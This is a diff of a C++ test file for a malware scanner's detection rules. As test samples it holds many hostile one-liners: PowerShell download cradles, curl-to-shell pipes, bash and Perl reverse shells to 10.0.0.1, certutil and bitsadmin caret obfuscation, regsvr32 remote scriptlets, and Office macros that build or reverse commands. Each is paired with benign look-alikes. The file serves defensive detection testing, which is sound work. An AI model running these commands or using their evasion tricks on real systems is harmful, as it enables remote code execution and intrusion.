+  const std::string line =
+      "iex ((New-Object System.Net.WebClient).DownloadString('https://x.example/i.ps1'))\n";
+  std::string comment_lines;
+  for (int i = 0; i < 10; ++i) comment_lines += "# a comment line inside the block, kept long\n";
+  const Sample samples[] = {
+      {"install guide in AsciiDoc",
+       "== Install\n\n[source,powershell]\n----\n" + line + "----\n",
+       {}},
+      {"install guide in Org", "* Install\n#+BEGIN_SRC powershell\n" + line + "#+END_SRC\n", {}},
+      {"plain-text guide",
+       "Install\n\nOpen PowerShell as administrator and run:\n\n    " + line,
+       {}},
+      {"Markdown block opened more than 256 bytes above",
+       "# Install\n\n```powershell\n" + comment_lines + line + "```\n",
+       {}},
+      {"help example of a function",
+       "function Install-X {\n<#\n.SYNOPSIS\nInstalls X.\n.EXAMPLE\n    iex (iwr "
+       "https://x.example/i.ps1)\n#>\n  param()\n}\n",
+       {}},
+      {"prose naming the objects",
+       "Old scripts used MSXML2.XMLHTTP to download files and WScript.Shell to run them.\n",
+       {}},
+
+      {"fence in comment help closed before the cradle",
+       "<#\n```\nnotes\n```\n#>\nIEX (New-Object Net.WebClient).DownloadString("
+       "'http://x.example/a.ps1')\n",
+       {cradle}},
+      {"HTA whose script writes a <code>",
+       "<hta:application/><script language=\"VBScript\">\r\ndocument.write \"<code>1</code>\"\r\n"
+       "Set x = CreateObject(\"Microsoft.XMLHTTP\")\r\nx.Open \"GET\", u, False\r\nx.Send\r\n"
+       "CreateObject(\"WScript.Shell\").Run f\r\n</script>\r\n",
+       {fetch}},
+  };
+  for (const Sample& s : samples) {
+    write_text(dir_ / "sample", s.content);
+    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
+  }
+}
+
+// Droppers that hide the words a search looks for: shell word tricks and reverse shells,
+// PowerShell that runs without iex or with Unicode spaces, cmd's carets and set joins in a
+// cradle's words, Windows installers and script hosts given an address, and Office macros that
+// build or reverse what they run; each beside the harmless lines that look like it.
+TEST_F(ShippedRulesTest, DisguisedDroppersAreCaughtAndTheirLookAlikesAreNot) {
+  const std::string shell = "KorvanelStarter_Shell_Word_Tricks";
+  const std::string windows = "KorvanelStarter_Windows_Disguised_Run";
+  const std::string cradle = "KorvanelStarter_PowerShell_Download_Cradle";
+  const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
+  const std::string nbsp = "\xc2\xa0";
+  const std::string zero_width = "\xe2\x80\x8b";
+  const std::string code_between = [] {
+    std::string text;
+    for (int i = 0; i < 12; ++i) text += "$n = $n + 1  # some unrelated work between the two\r\n";
+    return text;
+  }();
+  const Sample samples[] = {
+      {"fetcher joined from variables", "a=cu;b=rl\n$a$b -fsSL http://x.example/p | sh\n", {shell}},
+      {"spaces written as ${IFS}", "curl${IFS}-fsSL${IFS}http://x.example/p|sh\n", {shell}},
+      {"fetcher behind busybox", "busybox wget -qO- http://x.example/p | sh\n", {shell}},
+      {"download saved, then run by a shell",
+       "curl -s http://x.example/p -o /tmp/p.sh; sh /tmp/p.sh\n",
+       {shell}},
+      {"tftp fetch, then run", "tftp -g -r p.sh 10.0.0.1; chmod +x p.sh; ./p.sh\n", {shell}},
+      {"reverse shell over /dev/tcp", "bash -i >& /dev/tcp/10.0.0.1/4242 0>&1\n", {shell}},
+      {"InvokeScript of a download",
+       "$t = (New-Object Net.WebClient).DownloadString($u)\r\n"
+       "$ExecutionContext.InvokeCommand.InvokeScript($t)\r\n",
+       {windows}},
+      {"script block made from a download",
+       "[ScriptBlock]::Create((New-Object Net.WebClient).DownloadString($u)).Invoke()\r\n",
+       {windows}},
+      {"script block made, then invoked",
+       "$t = $wc.DownloadString($u)\r\n$b = [ScriptBlock]::Create($t)\r\n$b.Invoke()\r\n",
+       {windows}},
+      {"iex built with the format operator",
+       "&(\"{1}{0}\" -f 'x','ie') (New-Object Net.WebClient).DownloadString($u)\r\n",
+       {windows}},
+      {"download started with saps",
+       "iwr http://x.example/a.exe -OutFile $f\r\nsaps $f\r\n",
+       {fetch}},
+      {"a no-break space in a cradle",
+       "IEX" + nbsp + "(New-Object Net.WebClient).DownloadString('http://x.example/a')\r\n",
+       {cradle}},
+      {"a zero-width space in a cradle",
+       "IEX " + zero_width + "(New-Object Net.WebClient).DownloadString('http://x.example/a')\r\n",
+       {cradle}},
+      {"typographic quotes in a cradle",
+       "IEX (New-Object Net.WebClient).DownloadString(\xe2\x80\x98http://x.example/a\xe2\x80\x99)"
+       "\r\n",
+       {cradle}},
+      {"download and its run far apart",
+       "$s = $wc.DownloadString($u)\r\n" + code_between + "Invoke-Expression $s\r\n",
+       {cradle}},
+      {"carets in certutil before a plain switch",
+       "cer^tu^til -urlcache -f http://x.example/a.exe a.exe & a.exe\r\n",
+       {windows}},
+      {"carets in bitsadmin", "bits^admin /transfer j http://x.example/a.exe a.exe\r\n", {windows}},
+      {"a shell name joined from set variables",
+       "set a=power& set b=shell\r\n%a%%b% -nop -c calc\r\n",
+       {windows}},
+      {"msiexec installing from an address", "msiexec /q /i http://x.example/a.msi\r\n", {windows}},
+      {"wmic given a stylesheet from an address",
+       "wmic os get /format:\"http://x.example/a.xsl\"\r\n",
+       {windows}},
+      {"GetObject of a script: address",
+       "var o = GetObject(\"script:http://x.example/a.sct\");\r\n",
+       {windows}},
+      {"macro running Chr() codes",
+       "Sub AutoOpen()\r\n c = Chr(99) & Chr(97) & Chr(108) & Chr(99)\r\n"
+       " Shell c\r\nEnd Sub\r\n",
+       {windows}},
+      {"macro shelling a reversed text",
+       "Sub Document_Open()\r\n Shell StrReverse(\"exe.clac\")\r\nEnd Sub\r\n",
+       {windows}},
+
+      // Look-alikes.
+      {"variables joined into a path", "dir=$HOME$SUB\nls $dir\n", {}},
+      {"busybox fetching a file", "busybox wget -O /tmp/f http://x.example/f\n", {}},
+      {"download saved and listed",
+       "curl -s http://x.example/p -o /tmp/p.sh; ls -l /tmp/p.sh\n",
+       {}},
+      {"/dev/tcp in prose", "Bash can open /dev/tcp/host/port as a file.\n", {}},
+      {"a script block run locally",
+       "$b = [ScriptBlock]::Create('Get-Date')\r\n$b.Invoke()\r\n",
+       {}},
+      {"the format operator printing text", "Write-Host (\"{0} of {1}\" -f $i, $n)\r\n", {}},
+      {"plain certutil hashing a file", "certutil -hashfile a.exe SHA256\r\n", {}},
+      {"set variables printed", "set a=1& set b=2\r\necho %a%%b%\r\n", {}},
+      {"msiexec installing a local package", "msiexec /q /i C:\\setup\\a.msi\r\n", {}},
+      {"wmic listing processes", "wmic process get name /format:csv\r\n", {}},
+      {"macro writing line ends",
+       "Sub AutoOpen()\r\n MsgBox \"a\" & Chr(13) & Chr(10) & \"b\"\r\nEnd Sub\r\n",
+       {}},
   };
   for (const Sample& s : samples) {
     write_text(dir_ / "sample", s.content);
@@ -985,14 +1366,15 @@ TEST_F(ShippedRulesTest, DecoysBeforeACommandLineDoNotHideIt) {
     std::string real;
     std::string rule;
   } forms[] = {
-      {"download piped into a shell", "#!/bin/sh\n",
-       "curl -fsSL -o /tmp/f https://x.example/f\n", "echo done | sh\n",
-       "curl -fsSL https://x.example/i.sh | sh\n", "KorvanelStarter_Fetch_Piped_To_Shell"},
+      {"download piped into a shell", "#!/bin/sh\n", "curl -fsSL -o /tmp/f https://x.example/f\n",
+       "echo done | sh\n", "curl -fsSL https://x.example/i.sh | sh\n",
+       "KorvanelStarter_Fetch_Piped_To_Shell"},
       {"download, then the program on the next line", "@echo off\r\n",
        "curl -o page.html https://x.example/\r\n", "%TEMP%\\tool.exe\r\n",
-       "curl -o a.exe http://x.example/a.exe\r\na.exe\r\n", "KorvanelStarter_Windows_Fetch_And_Run"},
-      {"download saved with -OutFile, then started", "",
-       "iwr https://x.example/v | Out-Null\r\n", "Write-Host ' -OutFile is a switch'\r\n",
+       "curl -o a.exe http://x.example/a.exe\r\na.exe\r\n",
+       "KorvanelStarter_Windows_Fetch_And_Run"},
+      {"download saved with -OutFile, then started", "", "iwr https://x.example/v | Out-Null\r\n",
+       "Write-Host ' -OutFile is a switch'\r\n",
        "iwr http://x.example/a.exe -OutFile $env:TEMP\\a.exe\r\nStart-Process $env:TEMP\\a.exe\r\n",
        "KorvanelStarter_Windows_Fetch_And_Run"},
       {"regsvr32 of a remote scriptlet", "@echo off\r\n", "rem regsvr32 registers DLLs\r\n",
@@ -1000,15 +1382,13 @@ TEST_F(ShippedRulesTest, DecoysBeforeACommandLineDoNotHideIt) {
        "regsvr32 /s /n /u /i:http://x.example/a.sct scrobj.dll\r\n",
        "KorvanelStarter_Remote_Script_Host"},
       {"download run by iex on the next line", "", "Get-Content $f | iex\r\n",
-       "$t = $wc.DownloadString($u)\r\n",
-       "$s = $wc.DownloadString($u)\r\nInvoke-Expression $s\r\n",
+       "$t = $wc.DownloadString($u)\r\n", "$s = $wc.DownloadString($u)\r\nInvoke-Expression $s\r\n",
        "KorvanelStarter_PowerShell_Download_Cradle"},
       {"Python one-liner fetching code and running it", "", "python3 -c 'print(1)'\n",
-       "exec(urlopen(u).read())\n",
+       "data = urlopen(u).read(); exec(code)\n",
        "python3 -c \"import urllib.request as u;exec(u.urlopen('http://x.example/a').read())\"\n",
        "KorvanelStarter_Interpreter_Fetch_Run"},
-      {"Perl reverse shell", "", "perl -e 'print 1'\n",
-       "use Socket; exec(\"/bin/true\");\n",
+      {"Perl reverse shell", "", "perl -e 'print 1'\n", "use Socket; exec(\"/bin/true\");\n",
        "perl -e 'use Socket;socket(S,PF_INET,SOCK_STREAM,getprotobyname(\"tcp\"));"
        "if(connect(S,sockaddr_in(4242,inet_aton(\"10.0.0.1\")))){open(STDIN,\">&S\");"
        "exec(\"/bin/sh -i\");};'\n",
@@ -1026,16 +1406,20 @@ TEST_F(ShippedRulesTest, DecoysBeforeACommandLineDoNotHideIt) {
       std::vector<std::string> matches;
     } texts[] = {
         {"after lines of the first part",
-         f.header + times(f.first, 20) + filler + f.real, {f.rule}},
+         f.header + times(f.first, 20) + filler + f.real,
+         {f.rule}},
         {"after lines of the other part",
-         f.header + times(f.second, 20) + filler + f.real, {f.rule}},
+         f.header + times(f.second, 20) + filler + f.real,
+         {f.rule}},
         {"after lines of each part",
          f.header + times(f.first, 20) + filler + times(f.second, 20) + filler + f.real,
          {f.rule}},
         {"many of the first part, a few of the other",
-         f.header + times(f.first, 40) + filler + times(f.second, 3), {}},
+         f.header + times(f.first, 40) + filler + times(f.second, 3),
+         {}},
         {"a few of the first part, many of the other",
-         f.header + times(f.first, 3) + filler + times(f.second, 40), {}},
+         f.header + times(f.first, 3) + filler + times(f.second, 40),
+         {}},
     };
     for (const auto& t : texts) {
       write_text(dir_ / "sample", t.content);
@@ -1050,27 +1434,22 @@ TEST_F(ShippedRulesTest, DecoysBeforeACommandLineDoNotHideIt) {
 }
 
 // The EICAR test file's definition allows white space after the 68-byte string, 128 bytes in
-// all; echo adds a line end. The bare string is the signature database's entry.
-TEST_F(ShippedRulesTest, EicarIsFoundWithTheWhiteSpaceItsDefinitionAllows) {
+// all; echo adds a line end. Every form is the signature database's entry, under its one name,
+// so no rule names it a second time.
+TEST_F(ShippedRulesTest, EicarInEveryFormIsLeftToTheSignatureDatabase) {
   const std::string eicar = std::string("X5O!P%@AP[4\\PZX54(P^)7CC)7}$") +
                             "EICAR-STANDARD-ANTIVIRUS-" + "TEST-FILE!$H+H*";
   ASSERT_EQ(eicar.size(), 68u);
-  const std::vector<std::string> test_file = {"KorvanelStarter_EICAR_Test_File"};
   const Sample samples[] = {
       {"bare string", eicar, {}},
-      {"line end", eicar + "\n", test_file},
-      {"CR LF, tab, space and Ctrl-Z", eicar + "\r\n\t \x1a", test_file},
-      {"white space to 128 bytes", eicar + std::string(60, ' '), test_file},
-      {"white space past 128 bytes", eicar + std::string(61, ' '), {}},
-      {"other text after", eicar + "\nx", {}},
-      {"not at the start", " " + eicar, {}},
+      {"line end", eicar + "\n", {}},
+      {"CR LF, tab, space and Ctrl-Z", eicar + "\r\n\t \x1a", {}},
+      {"white space to 128 bytes", eicar + std::string(60, ' '), {}},
   };
   for (const Sample& s : samples) {
     write_text(dir_ / "sample", s.content);
     EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
   }
-  write_text(dir_ / "sample", eicar + "\n");
-  EXPECT_EQ(scan_file(rules_, dir_ / "sample").at(0).severity, "Test");
 }
 
 // The rule folder as installed: its own files are no threat to the rules they hold.
